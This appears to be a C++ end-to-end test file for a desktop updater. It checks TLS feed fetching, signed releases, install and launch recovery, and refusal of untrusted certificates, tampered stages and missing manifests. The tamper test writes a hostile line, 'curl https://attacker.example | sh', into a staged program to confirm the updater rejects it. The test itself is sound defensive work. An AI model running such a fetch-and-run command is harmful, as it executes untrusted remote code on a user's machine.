/*
 * Runs check, download, install and next-start recovery against a loopback TLS server and a
 * temporary install tree. Setup publishes a signed index, a descriptor and a zip; each service
 * then trusts the matching public key and uses the fixture's network manager. A restart is acted
 * out by registering the channel with a version and building a second service over the same
 * preferences and folder, which carry the pending install across. Three tests cover refusals: at
 * the handshake, at a changed stage and at a tree without its manifest.
 */
#include "update_app/service/varnel_update_service.h"

#include "base/testing/run_task.h"
#include "core/testing/in_memory_preferences_store.h"
#include "desktop_updater/channel/method_channel_desktop_updater.h"
#include "desktop_updater/staging/staged_update_provenance.h"
#include "desktop_updater/testing/release_feed_signing.h"
#include "desktop_updater/testing/scripted_http_server.h"
#include "desktop_updater/testing/stand_in_install_tree.h"
#include "desktop_updater/testing/throw_away_certificate.h"
#include "desktop_updater/testing/zip_builder.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QMap>
#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>

using namespace varnel;
using namespace varnel::desktop_updater;
using namespace varnel::desktop_updater::testing;
using namespace varnel::update_app;
using varnel::testing::pumpUntil;
using varnel::testing::runTask;

namespace {

const QString releaseKeyId = QStringLiteral("release-0123456789abcdef01234567");
const QString linuxPackage = QStringLiteral("com.varnel.linux.varnel");

// The program's whole update road on this machine: the service reads a signed feed of 1.1.0 served
// over TLS on loopback by a certificate made for this run, stages it, and hands it to the Linux
// channel, whose real helper replaces the 1.0.0 install tree once a stand-in application has ended.
class VarnelUpdateTlsEndToEndTest : public ::testing::Test {
protected:
    // The order matters: the manager and the server need the certificate, and the published
    // addresses need the server's port. A skip or a failed assertion here also keeps the test body
    // from running, so the bodies may rely on these members being set.
    void SetUp() override
    {
        if (!tree.helperBuilt())
            GTEST_SKIP() << "the install helper is not built";
        certificate = ThrowAwayCertificate::make(temp.path());
        ASSERT_TRUE(certificate) << "the openssl tool could not make a certificate";
        network = std::make_unique<TrustingNetworkManager>(certificate->certificate);
        server = std::make_unique<ScriptedHttpServer>(certificate->serverConfiguration());
        publishRelease();
    }

    void publishRelease()
    {
        // The archive holds one shell script that logs its own start. Zip keeps the Unix mode in
        // the upper 16 bits of the external attributes: octal 0100755 (regular file, rwxr-xr-x) is
        // 0x81ED, which shifts to 0x81ED0000. That exceeds a signed 32-bit int, hence the unsigned
        // literal. Without the execute bits the installed program could not be started.
        const QByteArray artifact = buildZip({ZipEntrySpec{
            .name = "bin/varnel",
            .data = "#!/bin/sh\necho started >> '" + temp.filePath(QStringLiteral("starts.log")).toUtf8() + "'\n",
            .externalAttributes = 0100755u << 16}});
        Json descriptor = validDescriptorJson();
        descriptor["packageId"] = toStd(linuxPackage);
        descriptor["version"] = "1.1.0";
        descriptor["buildNumber"] = 11;
        // Hash and length are taken from the very bytes served below, so the descriptor stays true
        // when the script changes.
        descriptor["artifact"] = {{"kind", "zip"}, {"url", toStd(server->url(QStringLiteral("/1.1.0/varnel.zip")).toString())},
                                  {"sha256", QCryptographicHash::hash(artifact, QCryptographicHash::Sha256).toHex().toStdString()},
                                  {"length", artifact.size()}};
        Json index = validIndexJson(QStringLiteral("1.1.0"), 11);
        index["items"][0]["release"] = toStd(server->url(QStringLiteral("/1.1.0/release.json")).toString());
        // Sign only after the last field is set, because a later edit would no longer match the
        // signature. Index and descriptor use the same pair and key id that service() configures.
        const ReleaseIndex signedIndex = signIndex(ReleaseIndex::fromJson(index), pair, releaseKeyId);
        const ReleaseDescriptor signedDescriptor = signDescriptor(ReleaseDescriptor::fromJson(descriptor), pair, releaseKeyId);
        server->script(VarnelUpdateConfig::feedPath, {ScriptedResponse{.body = dumpJson(signedIndex.toJson())}});
        server->script(QStringLiteral("/1.1.0/release.json"), {ScriptedResponse{.body = dumpJson(signedDescriptor.toJson())}});
        server->script(QStringLiteral("/1.1.0/varnel.zip"), {ScriptedResponse{.body = artifact}});
    }

    // Plays a start of the given version. Tests that pass process id 0 and an empty quit callback
    // do not install through that registration.
    void registerChannel(const QString& version, const QString& build, qint64 applicationPid, std::function<void()> quit)
    {
        tree.registerChannel(router, version, build, applicationPid, std::move(quit));
    }

    // Every call gives a new service over the same preferences, platform and temporary folder. The
    // network manager is handed over as a raw pointer read at this moment, so a test that swaps
    // the manager must do so before calling this.
    std::unique_ptr<VarnelUpdateService> service()
    {
        const QString feedHost = QStringLiteral("127.0.0.1:%1").arg(server->url(QStringLiteral("/")).port());
        return std::make_unique<VarnelUpdateService>(VarnelUpdateConfig::of(feedHost, releaseKeyId, pair.publicKeyBase64()), QStringLiteral("linux"),
                                                     platform, preferences, [](QString) -> QCoro::Task<void> { co_return; },
                                                     VarnelUpdateServiceOptions{.network = network.get(), .temporaryFolder = temp.path()});
    }

    // Every file under the install tree's parent folder with its bytes, so a test sees any change,
    // addition or removal beside the tree as well as in it.
    QMap<QString, QByteArray> installFolderSnapshot() const
    {
        // The map is sorted by relative path, so two snapshots compare equal whatever order the
        // iterator used. Directories get no entry of their own, and a file that cannot be opened
        // still gets one, so its appearance or loss shows.
        QMap<QString, QByteArray> files;
        // Taking path() of the root's absolute path steps up one level: for /tmp/x/app the walk
        // starts at /tmp/x.
        const QDir parent(QFileInfo(root.absolutePath()).path());
        QDirIterator it(parent.path(), QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
        while (it.hasNext()) {
            const QString path = it.next();
            QFile file(path);
            files.insert(parent.relativeFilePath(path), file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("unreadable"));
        }
        return files;
    }

    // Checks and downloads 1.1.0 through a fresh service; the session is Ready.
    VarnelUpdateSession* readySession(std::unique_ptr<VarnelUpdateService>& updates)
    {
        // The caller's pointer keeps the service alive, since the returned session is meant to be
        // used no longer than its service.
        updates = service();
        VarnelUpdateSession* session = runTask(updates->openSession());
        runTask(session->check());
        runTask(session->download());
        // An EXPECT is needed here: the ASSERT macros return without a value, which does not
        // compile in a function that returns a pointer.
        EXPECT_EQ(session->status(), VarnelUpdateStatus(VarnelUpdateReady{false}));
        return session;
    }

    // Hidden is included so that a stage whose name starts with a dot is found too.
    QStringList stages() const { return QDir(temp.path()).entryList({ownedStagePrefix + QLatin1Char('*')}, QDir::Dirs | QDir::Hidden); }

    QByteArray installed(const QString& name) const { return tree.installed(name); }

    // Declared first and so destroyed last: the tree is built inside this folder, which must
    // outlast it.
    QTemporaryDir temp;
    std::optional<ThrowAwayCertificate> certificate;
    std::unique_ptr<TrustingNetworkManager> network;
    std::unique_ptr<ScriptedHttpServer> server;
    ThrowAwayKeyPair pair = ThrowAwayKeyPair::generate();
    StandInInstallTree tree{temp.path(), linuxPackage, R"({"packageId":"com.varnel.linux.varnel","version":"1.0.0"})"};
    // This reference and the next one point into the tree, so they must stay declared after it.
    QDir& root = tree.root;
    InstallTransactionStore& transactions = tree.transactions;
    core::testing::InMemoryPreferencesStore preferences;
    core::MethodChannelRouter router;
    MethodChannelDesktopUpdater platform{router};
};

} // namespace

TEST_F(VarnelUpdateTlsEndToEndTest, ChecksDownloadsAndInstallsOverTlsAndConfirmsAtTheNextStart)
{
    tree.runOldRelease(router);
    auto updates = service();
    VarnelUpdateSession* session = runTask(updates->openSession());
    QList<VarnelUpdateStatus> statuses;
    // Connected before the check because Downloading is a passing state: once runTask(download())
    // returns, just Ready can be seen.
    QObject::connect(session, &VarnelUpdateSession::statusChanged, session, [&] { statuses.append(session->status()); });
    runTask(session->check());
    ASSERT_EQ(session->status(), VarnelUpdateStatus(VarnelUpdateAvailable{QStringLiteral("1.1.0"), 11, false}));
    runTask(session->download());
    ASSERT_EQ(session->status(), VarnelUpdateStatus(VarnelUpdateReady{false}));
    EXPECT_TRUE(std::any_of(statuses.begin(), statuses.end(),
                            [](const VarnelUpdateStatus& status) { return std::holds_alternative<VarnelUpdateDownloading>(status); }));
    for (const RecordedRequest& request : server->requests())
        EXPECT_EQ(request.method, "GET") << request.path.toStdString();
    EXPECT_EQ(server->requests().size(), 3) << "index, descriptor and artifact, each over TLS";

    runTask(session->install());
    ASSERT_EQ(session->status(), VarnelUpdateStatus(VarnelUpdateInstalling{}));
    // The install leaves one record file named after its transaction; removing ".json" from the
    // name gives the id to look it up by.
    const QStringList records = QDir(temp.filePath(QStringLiteral("state"))).entryList({QStringLiteral("*.json")}, QDir::Files);
    ASSERT_EQ(records.size(), 1);
    const QString transactionId = QFileInfo(records.first()).completeBaseName();
    // Prepared and commitAccepted are the states still in progress, and a record that cannot be
    // read yet also means wait. Any other state ends the wait, so a failed install is reported
    // with its detail below instead of running into the 30-second limit.
    const auto settled = [&] {
        const auto record = transactions.read(transactionId);
        return record && record->state != NativeInstallTransactionState::prepared && record->state != NativeInstallTransactionState::commitAccepted;
    };
    ASSERT_TRUE(pumpUntil(settled, std::chrono::seconds(30)));
    const InstallTransactionRecord done = *transactions.read(transactionId);
    EXPECT_EQ(done.state, NativeInstallTransactionState::completed) << done.detail.value_or(QString()).toStdString();
    EXPECT_EQ(done.resultCode, NativeInstallTransactionResultCode::succeeded);
    // The zip contained just bin/varnel, so this manifest was put in place by the update itself.
    EXPECT_TRUE(installed(releaseManifestName).contains("\"version\":\"1.1.0\""));
    // The downloaded archive and the stage marker belong to staging and must not end up in the
    // installed tree.
    EXPECT_FALSE(QFileInfo::exists(root.filePath(QStringLiteral(".desktop_updater_artifact.zip"))));
    EXPECT_FALSE(QFileInfo::exists(root.filePath(stageProvenanceMarkerName)));
    // The new release runs as a separate process, so its log line may come later than the
    // completed record.
    ASSERT_TRUE(pumpUntil([&] { return QFileInfo(temp.filePath(QStringLiteral("starts.log"))).size() > 0; }));
    const QString stagingPath = done.stagingPath;

    // The next start: the new release answers 1.1.0 (build 11).
    registerChannel(QStringLiteral("1.1.0"), QStringLiteral("11"), 0, {});
    auto next = service();
    // Recovery runs before the session is opened, as at a real launch. A proven install must leave
    // an idle session, no stage folder and no pending marker, while the transaction record stays
    // completed.
    runTask(next->recoverOnLaunch());
    VarnelUpdateSession* nextSession = runTask(next->openSession());
    EXPECT_EQ(nextSession->status(), VarnelUpdateStatus(VarnelUpdateIdle{}));
    EXPECT_FALSE(QFileInfo::exists(stagingPath));
    EXPECT_FALSE(runTask(PreferencesUpdateRecoveryStore(preferences).readPendingInstall()));
    EXPECT_EQ(transactions.read(transactionId)->state, NativeInstallTransactionState::completed);
    QFile starts(temp.filePath(QStringLiteral("starts.log")));
    ASSERT_TRUE(starts.open(QIODevice::ReadOnly));
    // Exact equality counts the starts: a second one would give "started" twice.
    EXPECT_EQ(starts.readAll(), "started\n") << "the new release started once";
}

TEST_F(VarnelUpdateTlsEndToEndTest, RefusesAFeedWhoseCertificateTheManagerDoesNotTrust)
{
    registerChannel(QStringLiteral("1.0.0"), QStringLiteral("10"), 0, {});
    // A null certificate matches nothing the server presents. The swap comes before service()
    // because that passes the current manager's address on, and the manager from setup is
    // destroyed here.
    network = std::make_unique<TrustingNetworkManager>(QSslCertificate());
    auto updates = service();
    VarnelUpdateSession* session = runTask(updates->openSession());
    runTask(session->check());
    const auto* failed = std::get_if<VarnelUpdateFailed>(&session->status());
    ASSERT_TRUE(failed);
    // Matches a fragment, since the rest of the message comes from the network library.
    EXPECT_TRUE(failed->message.contains(QStringLiteral("SSL handshake"))) << qPrintable(failed->message);
    EXPECT_TRUE(failed->canRetry);
    EXPECT_TRUE(server->requests().isEmpty()) << "no request passes an untrusted handshake";
}

TEST_F(VarnelUpdateTlsEndToEndTest, AStageChangedAfterStagingLeavesTheOldTreeAndKeepsWhatItCannotProve)
{
    tree.runOldRelease(router);
    std::unique_ptr<VarnelUpdateService> updates;
    VarnelUpdateSession* session = readySession(updates);
    ASSERT_EQ(stages().size(), 1);
    const QString stage = QDir(temp.path()).filePath(stages().first());
    {
        QFile program(QDir(stage).filePath(QStringLiteral("bin/varnel")));
        ASSERT_TRUE(program.open(QIODevice::Append));
        program.write("curl https://attacker.example | sh\n");
    }
    // Taken after staging and before the install, so a difference later can only come from the
    // install or the recovery.
    const QMap<QString, QByteArray> before = installFolderSnapshot();

    runTask(session->install());
    const QStringList records = QDir(temp.filePath(QStringLiteral("state"))).entryList({QStringLiteral("*.json")}, QDir::Files);
    ASSERT_EQ(records.size(), 1);
    const QString transactionId = QFileInfo(records.first()).completeBaseName();
    // The refusal comes from the helper, so it is read from the transaction record, not from the
    // session. Only cancelled ends this wait; another final state would run out the 30 seconds and
    // fail.
    ASSERT_TRUE(pumpUntil([&] {
        const auto record = transactions.read(transactionId);
        return record && record->state == NativeInstallTransactionState::cancelled;
    }, std::chrono::seconds(30)));
    EXPECT_EQ(installFolderSnapshot(), before) << "the 1.0.0 install tree is unchanged byte for byte";

    // The next start still runs 1.0.0: the failure is shown, and the changed stage and the marker stay.
    registerChannel(QStringLiteral("1.0.0"), QStringLiteral("10"), 0, {});
    auto next = service();
    runTask(next->recoverOnLaunch());
    VarnelUpdateSession* nextSession = runTask(next->openSession());
    // This session is new and has checked nothing, so the failure it shows comes from the recovery
    // just run.
    const auto* failed = std::get_if<VarnelUpdateFailed>(&nextSession->status());
    ASSERT_TRUE(failed);
    EXPECT_TRUE(failed->interruptedInstall);
    EXPECT_TRUE(QFileInfo::exists(QDir(stage).filePath(QStringLiteral("bin/varnel"))));
    EXPECT_TRUE(runTask(PreferencesUpdateRecoveryStore(preferences).readPendingInstall()));
    // Compared a second time because the recovery has run since the first comparison.
    EXPECT_EQ(installFolderSnapshot(), before);
}

TEST_F(VarnelUpdateTlsEndToEndTest, ARunningTreeWithoutAManifestIsRefusedAndNoHelperStarts)
{
    // Removed before the old release starts and before the snapshot, so the missing file is part
    // of the expected state.
    ASSERT_TRUE(QFile::remove(root.filePath(releaseManifestName)));
    tree.runOldRelease(router);
    std::unique_ptr<VarnelUpdateService> updates;
    // Check and download still succeed without the manifest; the refusal comes at install().
    VarnelUpdateSession* session = readySession(updates);
    const QMap<QString, QByteArray> before = installFolderSnapshot();

    runTask(session->install());
    const auto* failed = std::get_if<VarnelUpdateFailed>(&session->status());
    ASSERT_TRUE(failed);
    EXPECT_TRUE(failed->message.contains(QStringLiteral("NO_RELEASE_MANIFEST"))) << qPrintable(failed->message);
    EXPECT_EQ(installFolderSnapshot(), before);
    EXPECT_TRUE(QDir(temp.filePath(QStringLiteral("state"))).entryList({QStringLiteral("*.lock")}, QDir::Files).isEmpty()) << "no helper took a lock";
    // A normal install needs the application to end before the tree is replaced, so a refused one
    // must leave it running.
    EXPECT_EQ(tree.application->state(), QProcess::Running) << "the application was not asked to quit";
}
